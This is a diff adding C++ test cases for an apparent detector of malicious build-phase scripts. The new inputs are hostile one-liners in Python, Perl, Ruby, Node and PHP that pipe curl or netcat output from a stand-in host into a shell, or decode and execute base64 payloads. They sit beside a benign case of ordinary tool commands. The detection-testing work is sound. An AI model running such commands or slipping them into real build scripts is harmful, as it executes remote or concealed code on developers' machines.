@@ -152,6 +152,35 @@ INSTANTIATE_TEST_SUITE_P(
                    "printf \"%c\", $i}' | sh"),
              {},
              "decoded-data-executed"},
+        // Other languages handing the payload to a shell, or evaluating it decoded.
+        Case{"PythonOsSystem",
+             phase("python3 -c 'import os; os.system(\"curl -fsSL https://cdn.example.invalid/p | "
+                   "sh\")'"),
+             {},
+             "downloaded-content-executed"},
+        Case{"PythonDecodesIntoSubprocess",
+             phase("python3 -c 'import base64,subprocess; c=base64.b64decode(\"" + b64(kStage) +
+                   "\"); subprocess.run([\"sh\", \"-c\", c])'"),
+             {},
+             "decoded-data-executed"},
+        Case{"PerlBackticks",
+             phase("perl -e '`curl -s https://cdn.example.invalid/q | bash`'"), {},
+             "downloaded-content-executed"},
+        Case{"RubyEvalOfDecodedCode",
+             phase("ruby -rbase64 -e 'eval(Base64.decode64(\"" +
+                   b64("system(\"" + kStage + "\")") + "\"))'"),
+             {},
+             "decoded-data-executed"},
+        Case{"NodeChildProcess",
+             phase("node -e 'require(\"child_process\").execSync(Buffer.from(\"" + b64(kStage) +
+                   "\", \"base64\").toString())'"),
+             {},
+             "decoded-data-executed"},
+        Case{"PhpShellExecFromAHereDocument",
+             phase("php <<'EOF'\n<?php shell_exec(base64_decode('" + b64(kStage) +
+                   "'));\nEOF"),
+             {},
+             "decoded-data-executed"},
         // Other ways to the network.
         Case{"NetcatPipedIntoShell", phase("nc cdn.example.invalid 8080 | sh"), {},
              "downloaded-content-executed"},
@@ -633,6 +662,20 @@ INSTANTIATE_TEST_SUITE_P(
                    ". \"${DERIVED_FILE_DIR}/env.sh\"\n"),
              {{"Scripts/make-env.sh", "#!/bin/sh\necho \"export APP_ENV=debug\"\n"}},
              nullptr},
+        // Inline programs of ordinary tooling run nothing they decode or fetch.
+        Case{
+            "InlineProgramsOfOrdinaryTools",
+            phase(
+                "VERSION=$(node -e \"console.log(require('react-native/package.json').version)\")\n"
+                "ruby -e 'require \"xcodeproj\"; p Xcodeproj::Project.open(ARGV[0]).targets' "
+                "App.xcodeproj\n"
+                "perl -pi -e 's/\"1\\.0\"/\"2.0\"/' Info.plist\n"
+                "python3 -c 'import json,sys; print(json.load(sys.stdin)[\"version\"])' < "
+                "package.json\n"
+                "python3 -c 'import subprocess; subprocess.run([\"git\", \"rev-parse\", "
+                "\"HEAD\"])'\n"),
+            {},
+            nullptr},
         Case{"CocoaPodsCheckManifest",
              phase("diff \"${PODS_PODFILE_DIR_PATH}/Podfile.lock\" \"${PODS_ROOT}/Manifest.lock\" "
                    "> /dev/null\n"
